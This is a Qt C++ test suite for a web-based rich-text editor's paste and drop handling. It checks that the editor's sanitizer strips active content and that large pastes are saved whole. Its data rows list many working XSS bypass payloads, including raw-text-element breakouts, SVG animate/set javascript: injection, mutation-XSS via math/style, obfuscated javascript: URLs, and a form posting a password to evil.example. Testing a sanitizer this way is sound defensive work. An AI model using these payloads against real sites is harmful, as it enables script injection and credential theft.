// What a paste or a drop brings into the real editor on Qt WebEngine: text, links, pictures,
// tables and lists, never anything active, whatever the clipboard holds.
#include "webeditor.h"

#include "apppaths.h"
#include "editorselection.h"
#include "uilanguage.h"

#include <QApplication>
#include <QClipboard>
#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QDropEvent>
#include <QImage>
#include <QTemporaryDir>
#include <QMimeData>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineSettings>
#include <QWebEngineView>

#include <memory>

namespace {

QString page(const QString &body) { return QStringLiteral("<html><head></head><body>") + body + QStringLiteral("</body></html>"); }

void putOnClipboard(const QString &html, const QString &text)
{
    auto *data = new QMimeData;
    if (!html.isNull())
        data->setHtml(html);
    if (!text.isNull())
        data->setText(text);
    QGuiApplication::clipboard()->setMimeData(data);
}

// Opens the body as a stored page is opened: in a browser with scripting on, at a file
// address. Answers the page's title afterwards: "ruhig" unless a script of the body ran
// (the hostile rows set it).
QString titleWhenOpened(const QString &body)
{
    QWebEnginePage browser;
    browser.settings()->setAttribute(QWebEngineSettings::JavascriptEnabled, true);
    QSignalSpy loaded(&browser, &QWebEnginePage::loadFinished);
    browser.setHtml(QStringLiteral("<!DOCTYPE html><html><head><title>ruhig</title></head><body>") + body
                        + QStringLiteral("</body></html>"),
                    QUrl(QStringLiteral("file:///tmp/")));
    if (!loaded.wait(20000))
        return QStringLiteral("(not loaded)");
    // Error and load events of pictures and animations come after the load.
    QTest::qWait(500);
    return browser.title();
}

} // namespace

class TestEditorPaste : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void cleanupTestCase() { delete m_editor; }
    void cleanup();

    void hostileClipboardBringsNothingActive_data();
    void hostileClipboardBringsNothingActive();

    void largePasteIsSavedWhole_data();
    void largePasteIsSavedWhole();

    void pasteWithoutTheSanitizerIsText();
    void drops_data();
    void drops();
    void droppedPictureFolder_data();
    void droppedPictureFolder();

private:
    void load(WebEditor &editor, const QString &body);
    WebEditor *m_editor = nullptr;
};

void TestEditorPaste::initTestCase()
{
    m_editor = new WebEditor;
    m_editor->widget()->resize(800, 600);
    m_editor->widget()->show();
    QVERIFY(m_editor->waitUntilReady());
}

void TestEditorPaste::cleanup()
{
    if (QTest::currentTestFailed())
        qDebug().noquote() << "body now:" << m_editor->bodyInnerHTML();
}

void TestEditorPaste::load(WebEditor &editor, const QString &body)
{
    QSignalSpy complete(&editor, &HtmlEditor::DocumentComplete);
    editor.setDocumentHTML(page(body));
    QVERIFY(editor.waitUntilReady());
    QVERIFY(complete.size() >= 1 || complete.wait(5000));
}

void TestEditorPaste::hostileClipboardBringsNothingActive_data()
{
    QTest::addColumn<QString>("clipboard"); // text/html
    QTest::addColumn<QString>("expected");  // the body after the paste before "eins"

    // A page's copy handler can put any markup on the clipboard. Content a browser reads as
    // raw text hides markup in an attribute from a reader that does not.
    QTest::newRow("noscript hiding a picture in a title")
        << "<p>Harmloser Text …</p><noscript><p title=\"</noscript><img src=x onerror=document.title='PWN8'>\"></p></noscript>"
        << "<p>Harmloser Text …</p><p>eins</p>";
    // Where every reader ends the raw text at the first end tag, what follows it is markup.
    for (const char *raw : { "noembed", "noframes", "iframe", "xmp", "style", "textarea", "title", "script" }) {
        QTest::newRow(raw) << QStringLiteral("<b>fett</b><%1><i title=\"</%1><img src=x onerror=document.title='PWN'>\">x</i></%1>")
                                  .arg(QLatin1String(raw))
                           << "<p><b>fett</b><img src=\"x\">\"&gt;xeins</p>";
    }
    QTest::newRow("svg animation setting an address")
        << "<svg><a><animate attributeName=\"href\" values=\"0;javascript:document.title='PWN'\"/><text y=\"20\">x</text></a></svg>k"
        << "<p>keins</p>";
    QTest::newRow("svg set of an event attribute")
        << "<svg><set attributeName=\"onmouseover\" to=\"document.title='PWN'\"/><rect width=\"9\" height=\"9\"/></svg>k"
        << "<p>keins</p>";
    QTest::newRow("math with a style in its text")
        << "<math><mtext><table><mglyph><style><img src=x onerror=document.title='PWN'></style></mglyph></table></mtext></math>k"
        << "<p>keins</p>";
    QTest::newRow("script in a nested template")
        << "<template><template><script>document.title='PWN'</script></template></template><u>u</u>"
        << "<p><u>u</u>eins</p>";
    QTest::newRow("form posting a password elsewhere")
        << "<i>vor</i><form action=\"https://evil.example/\" method=\"post\">Kennwort <input type=\"password\" name=\"pw\">"
           "<button>OK</button></form>"
        << "<p><i>vor</i>eins</p>";
    QTest::newRow("addresses of every scheme")
        << "<a href=\"data:text/html,<script>document.title='PWN'</script>\">d</a> <a href=\"JaVaScRiPt&colon;x()\">j</a> "
           "<a href=\"file:///etc/passwd\">f</a> <a href=\"ftp://example.org/\">t</a> <a href=\"mailto:a@example.org\">m</a> "
           "<a href=\"seite2.htm#oben\">r</a> <a href=\"https://example.org/\">h</a>"
        << "<p>d j f t <a href=\"mailto:a@example.org\">m</a> <a href=\"seite2.htm#oben\">r</a> "
           "<a href=\"https://example.org/\">h</a>eins</p>";
    QTest::newRow("picture addresses")
        << "<img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"p\"><img src=\"data:text/html,x\"><img src=\"file:///home/a/b.jpg\">"
           "<img src=\"javascript:x()\"><img src=\"bild.jpg\" width=\"20\">"
        << "<p><img src=\"data:image/png;base64,iVBORw0KGgo=\" alt=\"p\"><img><img src=\"file:///home/a/b.jpg\"><img>"
           "<img src=\"bild.jpg\" width=\"20\">eins</p>";
    QTest::newRow("script address in a style")
        << "<span style=\"color: red; background: url(javascript:document.title='PWN')\">s</span>"
           "<span style=\"background-image: u\\72l('\\6a avascript:x()')\">e</span>"
           "<span style=\"background: url(bild.jpg)\">b</span>"
        << "<p><span style=\"color: red;\">s</span><span>e</span><span style=\"background: url(&quot;bild.jpg&quot;);\">b</span>eins</p>";
    QTest::newRow("attribute that closes an element")
        << "<i title=\"a</b>\" class=\"k\">x</i>"
        << "<p><i class=\"k\">x</i>eins</p>";
    // A pre's first line end is lost to the next reader: what reads otherwise comes in as text.
    QTest::newRow("what a second reading changes")
        << "<b>fett</b><pre>\n\nzeile</pre>"
        << "<p>fett\nzeileeins</p>";
    QTest::newRow("malformed and nested markup")
        << "<table><tr><td><p>z<svg><p><style><img src=x onerror=document.title='PWN'>"
        << "<table><tbody><tr><td><p>z</p><p></p></td></tr></tbody></table><p>eins</p>";
}

// Whatever another program or page puts on the clipboard, a paste brings its text, links,
// pictures, tables and lists and nothing a browser would run, also when the stored page is
// opened in a browser with scripting on.
void TestEditorPaste::hostileClipboardBringsNothingActive()
{
    QFETCH(QString, clipboard);
    QFETCH(QString, expected);
    load(*m_editor, QStringLiteral("<p>eins</p>"));
    putOnClipboard(clipboard, QStringLiteral("Text"));
    select(*m_editor, QStringLiteral("caret:eins"));
    QVERIFY(m_editor->ExecCommand(DECMD_PASTE, OLECMDEXECOPT_DODEFAULT).isValid());
    const QString body = m_editor->bodyInnerHTML();
    QCOMPARE(titleWhenOpened(body), QStringLiteral("ruhig"));
    QCOMPARE(body, expected);
}

void TestEditorPaste::largePasteIsSavedWhole_data()
{
    QTest::addColumn<bool>("asHtml");
    QTest::newRow("5 MB of paragraphs as HTML") << true;
    QTest::newRow("5 MB of plain text") << false;
}

// A very large paste goes in while the program goes on: a save asked for meanwhile (the page
// store reads the body) waits for the whole paste and gets it.
void TestEditorPaste::largePasteIsSavedWhole()
{
    QFETCH(bool, asHtml);
    QString html, text;
    for (int i = 0; html.size() < 5 * 1024 * 1024; ++i) {
        const QString line = QStringLiteral("Absatz %1 mit etwas Text, wie ihn ein Bericht hat").arg(i, 5, 10, QLatin1Char('0'));
        html += QStringLiteral("<p>") + line + QStringLiteral("</p>\n");
        text += line + QLatin1Char('\n');
    }
    const QString last = text.section(QLatin1Char('\n'), -2, -2);
    load(*m_editor, QStringLiteral("<p>eins</p>"));
    putOnClipboard(asHtml ? html : QString(), text);
    select(*m_editor, QStringLiteral("caret:eins"));
    QVERIFY(m_editor->ExecCommand(DECMD_PASTE, OLECMDEXECOPT_DODEFAULT).isValid());
    const QString body = m_editor->bodyInnerHTML();
    QVERIFY(m_editor->answered());
    QVERIFY2(body.contains(QStringLiteral("<p>") + last + QStringLiteral("</p>")), qPrintable(body.right(200)));
    QVERIFY(body.endsWith(QStringLiteral("eins</p>")));
    // The HTML's line breaks are blanks, a text's are paragraphs: neither leaves a break.
    QVERIFY(!body.contains(QStringLiteral("<br>")));
}

// Without its sanitizer the editor still takes pastes, as text only: HTML never comes in
// unfiltered.
void TestEditorPaste::pasteWithoutTheSanitizerIsText()
{
    const QString installed = WebEditor::sanitizerScript();
    WebEditor::setSanitizerScript(QStringLiteral("/nonexistent/purify.js"));
    WebEditor editor;
    WebEditor::setSanitizerScript(installed);
    editor.widget()->resize(400, 300);
    editor.widget()->show();
    QVERIFY(editor.waitUntilReady());
    load(editor, QStringLiteral("<p>eins</p>"));
    putOnClipboard(QStringLiteral("<b>fett</b> <img src=x onerror=\"document.title='PWN'\">"), QStringLiteral("fett <&>"));
    select(editor, QStringLiteral("caret:eins"));
    QVERIFY(editor.ExecCommand(DECMD_PASTE, OLECMDEXECOPT_DODEFAULT).isValid());
    QCOMPARE(editor.bodyInnerHTML(), QStringLiteral("<p>fett &lt;&amp;&gt;eins</p>"));
    // Nor without a text beside it.
    load(editor, QStringLiteral("<p>eins</p>"));
    putOnClipboard(QStringLiteral("<b>fett</b><script>x()</script><img src=x onerror=\"document.title='PWN'\">"), QString());
    select(editor, QStringLiteral("caret:eins"));
    QVERIFY(editor.ExecCommand(DECMD_PASTE, OLECMDEXECOPT_DODEFAULT).isValid());
    QCOMPARE(editor.bodyInnerHTML(), QStringLiteral("<p>fetteins</p>"));
}

void TestEditorPaste::drops_data()
{
    QTest::addColumn<QString>("what"); // file, data, script
    QTest::newRow("picture file") << "file";
    QTest::newRow("picture data") << "data";
    QTest::newRow("script address") << "script";
    QTest::newRow("hostile HTML") << "html";
}

// A dropped picture file, or picture data, goes in as the picture command puts a picture in:
// one step, a change of the page, at the point of the drop. An address the paste filter would
// not keep brings nothing.
void TestEditorPaste::drops()
{
    QFETCH(QString, what);
    QTemporaryDir dir;
    AppPaths::setDataFolder(dir.filePath(QStringLiteral("daten")));
    auto restore = qScopeGuard([] { AppPaths::setDataFolder(QString()); });
    QImage picture(30, 20, QImage::Format_RGB32);
    picture.fill(Qt::darkGreen);
    const QString file = dir.filePath(QStringLiteral("Urlaub 1.png"));
    QVERIFY(picture.save(file));

    load(*m_editor, QStringLiteral("<p>eins</p>"));
    QVERIFY(!m_editor->IsDirty());
    QMimeData data;
    if (what == QLatin1String("file"))
        data.setUrls({ QUrl::fromLocalFile(file) });
    else if (what == QLatin1String("data"))
        data.setImageData(picture);
    else if (what == QLatin1String("script"))
        data.setUrls({ QUrl(QStringLiteral("javascript:document.title='PWN'")) });
    else
        data.setHtml(QStringLiteral("<i>k</i><noscript><p title=\"</noscript><img src=x onerror=document.title='PWN'>\"></p></noscript>"));
    QWidget *target = m_editor->view()->focusProxy();
    QVERIFY(target);
    const QPoint at(2, 2);
    QDragEnterEvent enter(at, Qt::CopyAction, &data, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(target, &enter);
    QDragMoveEvent move(at, Qt::CopyAction, &data, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(target, &move);
    QDropEvent drop(at, Qt::CopyAction, &data, Qt::LeftButton, Qt::NoModifier);
    QApplication::sendEvent(target, &drop);
    QTest::qWait(300);

    const QString body = m_editor->bodyInnerHTML();
    if (what == QLatin1String("script")) {
        QCOMPARE(body, QStringLiteral("<p>eins</p>"));
        return;
    }
    if (what == QLatin1String("html")) {
        QCOMPARE(body, QStringLiteral("<p><i>k</i>eins</p>"));
        return;
    }
    const QRegularExpression img(QStringLiteral("^<p><img src=\"file://([^\"]+)\">eins</p>$"));
    const QRegularExpressionMatch m = img.match(body);
    QVERIFY2(m.hasMatch(), qPrintable(body));
    const QString path = m.captured(1);
    if (what == QLatin1String("file"))
        QCOMPARE(path, file);
    else
        QVERIFY2(path.startsWith(dir.filePath(QStringLiteral("daten"))) && QImage(path).pixelColor(1, 1) == QColor(Qt::darkGreen),
                 qPrintable(path));
    QVERIFY(m_editor->IsDirty());
    QVERIFY(m_editor->ExecCommand(DECMD_UNDO, 0).toBool());
    QCOMPARE(m_editor->bodyInnerHTML(), QStringLiteral("<p>eins</p>"));
}

void TestEditorPaste::droppedPictureFolder_data()
{
    QTest::addColumn<bool>("english");    // the interface language
    QTest::addColumn<QString>("keptUnder"); // where the same picture was kept before ("" nowhere)
    QTest::addColumn<QString>("expected");
    QTest::newRow("German interface") << false << "" << "abgelegte Bilder/bild-";
    QTest::newRow("English interface") << true << "" << "dropped pictures/picture-";
    QTest::newRow("English, kept under the German name before") << true << "abgelegte Bilder/bild-"
                                                                << "abgelegte Bilder/bild-";
    QTest::newRow("German, kept under the English name before") << false << "dropped pictures/picture-"
                                                                 << "dropped pictures/picture-";
}

// Dropped picture data is kept in a folder named in the interface language; a picture kept
// before under the other name is found there again, so the pages that show it stay as they are.
void TestEditorPaste::droppedPictureFolder()
{
    QFETCH(bool, english);
    QFETCH(QString, keptUnder);
    QFETCH(QString, expected);
    QTemporaryDir dir;
    AppPaths::setDataFolder(dir.path());
    setEnglishProbe([english] { return english; });
    auto restore = qScopeGuard([] {
        AppPaths::setDataFolder(QString());
        setEnglishProbe({});
    });
    const QByteArray png("not really a PNG, but bytes named by their content");
    const QString name = QString::fromLatin1(QCryptographicHash::hash(png, QCryptographicHash::Sha256).toHex().left(16))
                         + QStringLiteral(".png");
    if (!keptUnder.isEmpty()) {
        QVERIFY(QDir().mkpath(QFileInfo(dir.filePath(keptUnder + name)).absolutePath()));
        QFile kept(dir.filePath(keptUnder + name));
        QVERIFY(kept.open(QIODevice::WriteOnly));
        kept.write(png);
    }
    QCOMPARE(WebEditor::droppedPicturePath(png), dir.filePath(expected + name));
}

QTEST_MAIN(TestEditorPaste)
#include "tst_editorpaste.moc"
